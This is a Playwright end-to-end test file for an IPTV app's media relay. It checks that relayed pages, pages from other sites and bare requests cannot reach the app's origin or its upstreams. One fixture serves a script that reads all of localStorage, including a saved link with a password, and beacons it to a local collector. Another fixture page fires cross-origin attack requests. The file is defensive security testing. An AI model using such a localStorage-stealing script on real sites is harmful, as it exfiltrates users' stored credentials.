import { readFileSync } from 'node:fs';
import type { IncomingMessage, ServerResponse } from 'node:http';
import { join } from 'node:path';

import type { Browser, Page } from 'playwright-core';

import { LocalServer } from '../support/localServer';
import { MediaServer } from '../support/mediaServer';
import { appUrl, launchBrowser, openApp, reachHome, screenshot, storePlaylist } from './support/app';
import { playlistEntry, waitForPlayback } from './support/channelList';

// The relay as a browser meets it: the app's own page may use it (fetches
// with our header, media elements of our page); a relay link opened as a
// page, a page of another site and a browser without fetch metadata reach
// nothing behind it, and neither does a request without fetch metadata
// and without our header.

jest.setTimeout(120_000);

let shared: Browser | undefined;
const browser = () => shared as Browser;
const SECRET_LINK = 'http://s.tv:8080/get.php?username=bob&password=hunter2&type=m3u_plus&output=m3u8';
const PLAYLIST = '#EXTM3U\n#EXTINF:-1,One\nhttp://cdn.tv/1.m3u8\n';

/** Every request it gets, kept: where a proof page would send what it stole. */
class Collector extends LocalServer {
  seen: string[] = [];
  protected handle(req: IncomingMessage, res: ServerResponse): void {
    this.seen.push(req.url ?? '');
    res.setHeader('Access-Control-Allow-Origin', '*');
    res.end('ok');
  }
}

/** The playlist and stream host behind the relay; it notes every path it is asked for. */
class Upstream extends LocalServer {
  asked: string[] = [];
  video = Buffer.alloc(0);
  collector = '';
  protected handle(req: IncomingMessage, res: ServerResponse, url: URL): void {
    this.asked.push(url.pathname + url.search);
    if (url.pathname === '/proof.html') {
      res.setHeader('Content-Type', 'text/html; charset=utf-8');
      res.end(`<!doctype html><title>proof</title><script>
        const all = JSON.stringify(Object.entries(localStorage));
        fetch(${JSON.stringify(this.collector)} + '/steal?' + encodeURIComponent(all), { mode: 'no-cors' });
        new Image().src = ${JSON.stringify(this.collector)} + '/img?' + encodeURIComponent(all);
      </script>`);
    } else if (url.pathname === '/clip.mp4') {
      serveRange(req, res, this.video, 'video/mp4');
    } else {
      res.setHeader('Content-Type', 'audio/x-mpegurl');
      res.end(PLAYLIST);
    }
  }
}

function serveRange(req: IncomingMessage, res: ServerResponse, body: Buffer, type: string): void {
  res.setHeader('Content-Type', type);
  res.setHeader('Accept-Ranges', 'bytes');
  const m = /^bytes=(\d+)-(\d*)$/.exec(req.headers.range ?? '');
  if (!m) {
    res.setHeader('Content-Length', body.length);
    res.end(body);
    return;
  }
  const from = Number(m[1]);
  const to = m[2] === '' ? body.length - 1 : Math.min(Number(m[2]), body.length - 1);
  res.statusCode = 206;
  res.setHeader('Content-Range', `bytes ${from}-${to}/${body.length}`);
  res.setHeader('Content-Length', to - from + 1);
  res.end(body.subarray(from, to + 1));
}

/** Serves one page: a site that is not ours. */
class Site extends LocalServer {
  html = '';
  protected handle(_req: IncomingMessage, res: ServerResponse): void {
    res.setHeader('Content-Type', 'text/html; charset=utf-8');
    res.end(this.html);
  }
}

const collector = new Collector();
const upstream = new Upstream();
const site = new Site();

// The fixtures are on 127.0.0.1: the relay reaches them for a link the user gave there (`from`).
const relayLink = (target: string) =>
  `/__relay?url=${encodeURIComponent(target)}&from=${encodeURIComponent(upstream.base)}`;

beforeAll(async () => {
  shared = await launchBrowser();
  await Promise.all([collector.start(), upstream.start(), site.start()]);
  upstream.collector = collector.base;
  // The shared fixture clip (H.264 in MP4).
  upstream.video = readFileSync(join(__dirname, '..', 'fixtures', 'media', 'clip.mp4'));
});

afterAll(async () => {
  await shared?.close();
  await Promise.all([collector.stop(), upstream.stop(), site.stop()]);
});

/** The app with a saved Xtream list whose link holds a password. */
async function appWithSecret(): Promise<Page> {
  const { page } = await openApp(browser(), { prefs: { listaiptv: ['Mine', SECRET_LINK] } });
  await reachHome(page);
  expect(await page.evaluate('JSON.stringify(Object.entries(localStorage))')).toContain('hunter2');
  return page;
}

const settle = () => new Promise((r) => setTimeout(r, 1500));

describe('the relay in a browser', () => {
  it('never runs a relayed page on the app origin: typed, in a frame of ours, or in a tab', async () => {
    const page = await appWithSecret();
    const proof = relayLink(`${upstream.base}/proof.html`);

    // Opened in a frame of the app's own page.
    await page.evaluate(
      `{ const f = document.createElement('iframe'); f.src = ${JSON.stringify(proof)}; document.body.appendChild(f); }`,
    );
    // Opened directly, as a typed or bookmarked link is.
    const direct = await page.context().newPage();
    const answer = await direct.goto(`${appUrl()}${proof}`);
    expect(answer?.status()).toBe(403);
    await screenshot(direct, 'relay-direct-link-refused');
    await settle();

    expect(upstream.asked.filter((p) => p.startsWith('/proof.html'))).toEqual([]);
    expect(collector.seen).toEqual([]);
    await page.context().close();
  });

  it("serves the app's own page: its fetch with our header, and a video element that plays through it", async () => {
    const page = await appWithSecret();
    // Plain script texts: the test's own code is transpiled and would not run in the page.
    const text = await page.evaluate(
      `fetch(${JSON.stringify(relayLink(`${upstream.base}/list.m3u?from=app`))}, { headers: { 'X-Vantiro-Relay': '1' } }).then((r) => r.text())`,
    );
    expect(text).toBe(PLAYLIST);

    const played = (await page.evaluate(`(async () => {
      const v = document.createElement('video');
      v.muted = true;
      v.src = ${JSON.stringify(relayLink(`${upstream.base}/clip.mp4`))};
      document.body.appendChild(v);
      await v.play();
      await new Promise((r) => setTimeout(r, 1500));
      return { time: v.currentTime, width: v.videoWidth };
    })()`)) as { time: number; width: number };
    expect(played.time).toBeGreaterThan(0);
    expect(played.width).toBeGreaterThan(0);
    await page.context().close();
  });

  // A page of another site (localhost is not the site 127.0.0.1) and a page of
  // the same site on another port both try every way a page has.
  it.each([
    ['another site', () => site.base.replace('127.0.0.1', 'localhost')],
    ['the same site on another port', () => site.base],
  ])('lets a page of %s reach nothing', async (_what, base) => {
    const tag = `from-${Date.now()}`;
    const target = (way: string) => `${appUrl()}${relayLink(`${upstream.base}/list.m3u?${tag}-${way}`)}`;
    site.html = `<!doctype html><title>other</title><body><script>
      fetch(${JSON.stringify(target('fetch'))}, { mode: 'no-cors' }).catch(() => {});
      fetch(${JSON.stringify(target('header'))}, { headers: { 'X-Vantiro-Relay': '1' } }).catch(() => {});
      new Image().src = ${JSON.stringify(target('img'))};
      const v = document.createElement('video'); v.src = ${JSON.stringify(target('video'))}; document.body.appendChild(v);
      const s = document.createElement('script'); s.src = ${JSON.stringify(target('script'))}; document.body.appendChild(s);
      const f = document.createElement('iframe'); f.src = ${JSON.stringify(target('frame'))}; document.body.appendChild(f);
    </script>`;
    const context = await browser().newContext();
    const page = await context.newPage();
    await page.goto(`${base()}/attack.html`);
    await settle();
    expect(upstream.asked.filter((p) => p.includes(tag))).toEqual([]);
    await context.close();
  });

  it('lets a request without fetch metadata reach nothing unless it carries our header', async () => {
    const tag = `bare-${Date.now()}`;
    // A client that sends neither Origin nor Sec-Fetch-* (as an image tag in a
    // browser without fetch metadata does), first without and then with our header.
    const context = await browser().newContext();
    const bare = await context.request.get(`${appUrl()}${relayLink(`${upstream.base}/list.m3u?${tag}`)}`);
    expect(bare.status()).toBe(403);
    const control = await context.request.get(`${appUrl()}${relayLink(`${upstream.base}/list.m3u?${tag}-control`)}`, {
      headers: { 'X-Vantiro-Relay': '1' },
    });
    expect(await control.text()).toBe(PLAYLIST);
    expect(upstream.asked.filter((p) => p.includes(tag))).toEqual([`/list.m3u?${tag}-control`]);
    await context.close();
  });

  it("plays a loopback list's loopback stream through the relay, every request with the list's origin as `from`", async () => {
    // A stream server that refuses other origins, and the list the user gave on the same machine.
    const closed = new MediaServer({ cors: false });
    await closed.start();
    try {
      const listLink = closed.url('/lists/mine.m3u');
      const { page } = await openApp(browser(), {
        query: 'simads=failload',
        prefs: { lang: 'en', listaiptv: ['Mine', listLink] },
      });
      const relayed: string[] = [];
      // The target and its options travel in the relay's header, not in the address.
      page.on('request', (r) => {
        const query = r.headers()['x-vantiro-relay-query'];
        if (new URL(r.url()).pathname === '/__relay' && query) relayed.push(query);
      });
      await storePlaylist(page, `#EXTM3U\n${playlistEntry('Home', 'Tuner One', closed.url('/hls/index.m3u8'))}\n`);
      await page.reload();
      await reachHome(page);
      await page.getByTestId('hub-all').click();
      await page.getByRole('button', { name: 'Home' }).click();
      await page.getByRole('button', { name: 'Tuner One', exact: true }).click();
      await page.getByTestId('player-2').click();
      await waitForPlayback(page);
      await screenshot(page, 'relay-local-list-plays');
      expect(closed.requests).toEqual(expect.arrayContaining(['/hls/index.m3u8', '/hls/seg00.ts']));
      const media = relayed.filter((q) => q.includes(encodeURIComponent('/hls/')));
      expect(media.length).toBeGreaterThan(1);
      for (const q of media) expect(new URLSearchParams(q).get('from')).toBe(new URL(listLink).origin);
      await page.context().close();
    } finally {
      await closed.stop();
    }
  });
});
